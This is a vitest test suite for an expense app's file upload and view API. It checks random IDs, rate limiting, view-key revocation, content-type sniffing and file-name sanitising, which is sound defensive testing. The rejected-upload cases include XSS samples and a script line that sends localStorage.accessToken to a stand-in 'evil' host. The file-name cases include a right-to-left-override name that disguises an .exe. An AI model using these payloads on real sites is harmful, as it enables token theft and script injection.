import { existsSync, readdirSync, rmSync, statSync, utimesSync, writeFileSync } from 'node:fs';
import { join } from 'node:path';
import { Readable } from 'node:stream';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { buildApp } from '../src/app.js';
import type { TestServer } from './helpers.js';
import { revokeUserTokens } from '../src/auth.js';
import { ENGINE, PASSWORD, PNG, USER, idOf, login, multipartForm, startServer, uploadPng } from './helpers.js';

interface FileRecord {
  id: number;
  createTime: number;
  viewKey?: string;
}

let s: TestServer;
beforeAll(async () => {
  s = await startServer();
});
afterAll(() => s.close());

const someFlow = () => idOf(s.db, "SELECT id FROM flows WHERE type = 'EXPENSE' LIMIT 1");

const upload = (flowId: number): Promise<FileRecord> => uploadPng<FileRecord>(s, flowId);

const view = (f: FileRecord, remoteAddress = '10.1.0.1', headers = {}) =>
  s.app.inject({
    url: `/api/v1/flow-files/view?id=${f.id}&createTime=${f.createTime}&key=${f.viewKey ?? ''}`,
    remoteAddress,
    headers,
  });

describe('file view addresses', () => {
  it('draws file ids at random from the whole safe-integer range, never in sequence', async () => {
    const seeded = (await s.db.all({ id: 'int' }, 'SELECT id FROM flow_files')).map((r) => r.id);
    const flow = await someFlow();
    const ids = [];
    for (let i = 0; i < 5; i++) ids.push((await upload(flow)).id);
    for (const id of [...ids, ...seeded]) expect(Number.isSafeInteger(id) && id > 0).toBe(true);
    const all = [...new Set([...ids, ...seeded])].sort((a, b) => a - b);
    expect(all).toHaveLength(ids.length + seeded.length);
    // Neighbours of a random draw lie about 2^50 apart; a sequence lies 1 apart.
    for (let i = 1; i < all.length; i++) expect(all[i] - all[i - 1]).toBeGreaterThan(2 ** 20);
  });

  it('counts misses per address and refuses only misses, so a valid address still opens', async () => {
    const file = await upload(await someFlow());
    const miss = (i: number, address: string) => view({ id: file.id + 1, createTime: i }, address);
    const statuses = [];
    for (let i = 0; i < 31; i++) statuses.push((await miss(i, '10.1.0.2')).statusCode);
    expect(statuses.slice(0, 30).every((code) => code === 404)).toBe(true);
    expect(statuses[30]).toBe(429);
    expect((await miss(99, '10.1.0.2')).json()).toMatchObject({ success: false, showType: 2 });
    expect((await view(file, '10.1.0.2')).statusCode).toBe(200);
    expect((await miss(99, '10.1.0.3')).statusCode).toBe(404);
  });

  it('takes the client address from a trusted proxy only, when the setting names one', async () => {
    const behind = await startServer({ trustProxy: '127.0.0.1' });
    try {
      const miss = (client: string, remoteAddress = '127.0.0.1') =>
        behind.app.inject({
          url: '/api/v1/flow-files/view?id=5&createTime=5',
          remoteAddress,
          headers: { 'x-forwarded-for': client },
        });
      for (let i = 0; i < 30; i++) await miss('203.0.113.5');
      expect((await miss('203.0.113.5')).statusCode).toBe(429);
      // Another phone behind the same proxy is not blocked by the first one's misses.
      expect((await miss('203.0.113.6')).statusCode).toBe(404);
      // An untrusted sender cannot pick its address by the header.
      for (let i = 0; i < 30; i++) await miss(`198.51.100.${i}`, '10.9.9.9');
      expect((await miss('198.51.100.200', '10.9.9.9')).statusCode).toBe(429);
    } finally {
      await behind.close();
    }
  });
});

describe('revoking view addresses', () => {
  const opens = async (f: FileRecord) => (await view(f)).statusCode === 200;
  const userId = (name: string) => idOf(s.db, 'SELECT id FROM users WHERE username = ?', name);

  it('opens an address only with the key of its file', async () => {
    const file = await upload(await someFlow());
    expect(file.viewKey).toMatch(/^[\w-]{22}$/);
    const other = await upload(await someFlow());
    expect(await opens(file)).toBe(true);
    for (const viewKey of [undefined, '', other.viewKey, `${file.viewKey}x`, file.viewKey!.slice(1)])
      expect([viewKey, (await view({ ...file, viewKey })).statusCode]).toEqual([viewKey, 404]);
  });

  it('closes every address of the user when all of its logins end (the command line, a new password)', async () => {
    const file = await upload(await someFlow());
    expect(await revokeUserTokens(s.db, await userId(USER))).toBeGreaterThan(0);
    expect(await opens(file)).toBe(false);
    s.token = await login(s.app, USER, PASSWORD);
    const [fresh] = (await s.call<FileRecord[]>('GET', `balance-flows/${await someFlow()}/files`)).body.data.filter(
      (f) => f.id === file.id,
    );
    expect(fresh.viewKey).not.toBe(file.viewKey);
    expect(await opens(fresh)).toBe(true);
  });

  it("closes them when the user's last login logs out, not while another login stays", async () => {
    const second = await login(s.app, USER, PASSWORD);
    const file = await upload(await someFlow());
    expect((await s.call('POST', 'logout', { token: second })).body.success).toBe(true);
    expect(await opens(file)).toBe(true);
    expect((await s.call('POST', 'logout')).body.success).toBe(true);
    expect(await opens(file)).toBe(false);
    s.token = await login(s.app, USER, PASSWORD);
  });

  it('closes the address of a deleted file, and of every file of a deleted flow', async () => {
    const [one, two] = [await upload(await someFlow()), await upload(await someFlow())];
    expect((await s.call('DELETE', `flow-files/${one.id}`)).body.success).toBe(true);
    expect([await opens(one), await opens(two)]).toEqual([false, true]);
    expect((await s.call('DELETE', `balance-flows/${await someFlow()}`)).body.success).toBe(true);
    expect(await opens(two)).toBe(false);
  });
});

describe('what an upload may be', () => {
  const bytes = (hex: string, rest = 'receipt') => Buffer.concat([Buffer.from(hex, 'hex'), Buffer.from(rest)]);
  const post = async (name: string, type: string, data: Buffer) => {
    const form = multipartForm([{ name, type, data }]);
    return s.app.inject({
      method: 'POST',
      url: `/api/v1/balance-flows/${await someFlow()}/addFile`,
      payload: form.payload,
      headers: { 'content-type': form.contentType, authorization: `Bearer ${s.token}` },
    });
  };

  it.each([
    ['a JPEG', 'image/jpeg', bytes('ffd8ffe0'), 'image/jpeg'],
    ['a PNG declared as a page', 'text/html', PNG, 'image/png'],
    ['a GIF', 'image/gif', Buffer.from('GIF89a....'), 'image/gif'],
    ['a WebP', 'image/webp', Buffer.from('RIFF\x10\x00\x00\x00WEBPVP8 '), 'image/webp'],
    ['a HEIC photo', 'image/heic', bytes('00000018', 'ftypheic\0\0\0\0mif1heic'), 'image/heic'],
    ['a HEIF photo with no type', '', bytes('00000018', 'ftypmif1\0\0\0\0mif1heic'), 'image/heic'],
    ['a PDF declared as a script', 'text/javascript', Buffer.from('%PDF-1.7\n'), 'application/pdf'],
  ])('keeps %s as the type its bytes prove', async (_name, declared, data, stored) => {
    const res = await post('r', declared, data);
    expect(res.json()).toMatchObject({ success: true, data: { contentType: stored } });
  });

  it.each([
    ['a page', 'text/html', Buffer.from('<!doctype html><script>alert(1)</script>')],
    ['a script', 'text/javascript', Buffer.from('fetch("//evil/?" + localStorage.accessToken)')],
    ['an SVG', 'image/svg+xml', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>')],
    ['an XHTML page', 'application/xhtml+xml', Buffer.from('<html xmlns="http://www.w3.org/1999/xhtml"/>')],
    ['a page declared as a photo', 'image/jpeg', Buffer.from('<html><script>alert(1)</script>')],
    ['a PNG signature cut short', 'image/png', Buffer.from('89504e47', 'hex')],
    ['a RIFF file that is no WebP', 'image/webp', Buffer.from('RIFF\x10\x00\x00\x00WAVEfmt ')],
  ])('refuses %s and stores nothing', async (_name, declared, data) => {
    const filesDir = join(s.dir, 'files');
    const files = readdirSync(filesDir).sort();
    const count = () => s.db.one({ n: 'int' }, 'SELECT COUNT(*) AS n FROM flow_files');
    const rows = await count();
    const res = await post('x.html', declared, data);
    expect(res.statusCode).toBe(400);
    expect(res.json()).toEqual({
      success: false,
      showType: 2,
      data: null,
      message: 'Only photos (JPEG, PNG, GIF, WebP, HEIC) and PDF files can be attached',
    });
    expect(readdirSync(filesDir).sort()).toEqual(files);
    expect(await count()).toEqual(rows);
  });

  it.each([
    ['a right-to-left override', 'receipt\u202egnp.exe', 'receiptgnp.exe'],
    ['isolates and marks', '\u2067a\u2069\u200fb\u061c.png', 'ab.png'],
    ['C0 and C1 controls', 'a\u0007b\u0085c.png', 'abc.png'],
    ['nothing but controls', '\u202e\u202d', 'file'],
  ])('drops %s from a file name', async (_name, sent, kept) => {
    const res = await post(sent, 'image/png', PNG);
    expect(res.json()).toMatchObject({ success: true, data: { originalName: kept } });
  });

  it('serves a file stored before uploads were checked only as a download, and keeps no copy of any', async () => {
    const file = await upload(await someFlow());
    await s.db.run("UPDATE flow_files SET content_type = 'text/javascript' WHERE id = ?", file.id);
    const res = await view(file);
    expect(res.statusCode).toBe(200);
    expect(res.headers['content-type']).toBe('application/octet-stream');
    expect(res.headers['content-disposition']).toBe("attachment; filename*=UTF-8''r.png");
    expect(res.headers['cache-control']).toBe('private, no-store');
    expect(res.headers['content-security-policy']).toMatch(/^sandbox;.*frame-ancestors 'self' capacitor:\/\/localhost/);
  });
});

describe('uploads and stored files', () => {
  it('answers 404 with the envelope, and keeps no file, when the flow goes while the upload arrives', async () => {
    const flow = await someFlow();
    const filesDir = join(s.dir, 'files');
    const before = readdirSync(filesDir).sort();
    const form = multipartForm([
      { name: 'big.png', type: 'image/png', data: Buffer.concat([PNG, Buffer.alloc(200_000)]) },
    ]);
    const half = form.payload.length >> 1;
    let started!: () => void;
    const reading = new Promise<void>((resolve) => (started = resolve));
    let step = 0;
    const body = new Readable({
      read() {
        if (step === 0) {
          step = 1;
          this.push(form.payload.subarray(0, half));
          started();
        }
      },
    });
    const upload = s.app.inject({
      method: 'POST',
      url: `/api/v1/balance-flows/${flow}/addFile`,
      payload: body,
      headers: { 'content-type': form.contentType, authorization: `Bearer ${s.token}` },
    });
    await reading;
    expect((await s.call('DELETE', `balance-flows/${flow}`)).body.success).toBe(true);
    body.push(form.payload.subarray(half));
    body.push(null);
    const res = await upload;
    expect(res.statusCode).toBe(404);
    expect(res.json()).toMatchObject({ success: false, data: null, showType: 2 });
    expect(readdirSync(filesDir).sort()).toEqual(before.filter((name) => existsSync(join(filesDir, name))));
  });

  it('sweeps at start the stored files that no row names, and keeps the others', async () => {
    await upload(await someFlow());
    const filesDir = join(s.dir, 'files');
    const kept = readdirSync(filesDir);
    const [old, fresh] = ['a'.repeat(32), 'b'.repeat(32)];
    writeFileSync(join(filesDir, old), 'left by a killed upload', { mode: 0o600 });
    const twoHoursAgo = new Date(Date.now() - 2 * 3600_000);
    utimesSync(join(filesDir, old), twoHoursAgo, twoHoursAgo);
    // Another process of a PostgreSQL database may be about to record a file it has just written.
    writeFileSync(join(filesDir, fresh), 'being uploaded by another process', { mode: 0o600 });
    const again = await buildApp({ ...s.options });
    try {
      expect(readdirSync(filesDir).sort()).toEqual([...kept, ...(ENGINE === 'sqlite' ? [] : [fresh])].sort());
    } finally {
      await again.app.close();
      rmSync(join(filesDir, fresh), { force: true });
    }
  });

  it('keeps the data folder and the files folder to the server alone, and each file and the database too', async () => {
    const file = await upload(await someFlow());
    expect(file.id).toBeGreaterThan(0);
    const mode = (path: string) => statSync(path).mode & 0o777;
    const filesDir = join(s.dir, 'files');
    expect([mode(s.dir), mode(filesDir)]).toEqual([0o700, 0o700]);
    const database = ENGINE === 'sqlite' ? ['../quillbook.db', '../quillbook.db-wal', '../quillbook.db-shm'] : [];
    const stored = [...readdirSync(filesDir), ...database];
    for (const name of stored) expect([name, mode(join(filesDir, name))]).toEqual([name, 0o600]);
  });
});
